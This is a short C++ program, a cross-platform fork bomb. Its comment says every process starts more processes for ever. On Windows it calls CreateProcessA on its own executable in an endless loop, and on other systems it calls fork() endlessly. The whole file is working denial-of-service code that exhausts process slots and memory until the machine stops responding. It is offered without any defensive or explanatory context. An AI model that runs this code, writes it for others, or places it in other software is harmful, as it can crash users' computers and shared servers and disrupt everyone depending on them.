// Every process starts more processes, for ever (on Windows: copies of
// itself).
#ifdef _WIN32
#include <windows.h>
#else
#include <unistd.h>
#endif

int main()
{
#ifdef _WIN32
    char self[MAX_PATH];
    GetModuleFileNameA(nullptr, self, MAX_PATH);
    for (;;) {
        STARTUPINFOA startup{};
        startup.cb = sizeof startup;
        PROCESS_INFORMATION process{};
        if (CreateProcessA(self, nullptr, nullptr, nullptr, FALSE, 0, nullptr, nullptr, &startup,
                           &process)) {
            CloseHandle(process.hThread);
            CloseHandle(process.hProcess);
        }
    }
#else
    for (;;) {
        fork();
    }
#endif
}
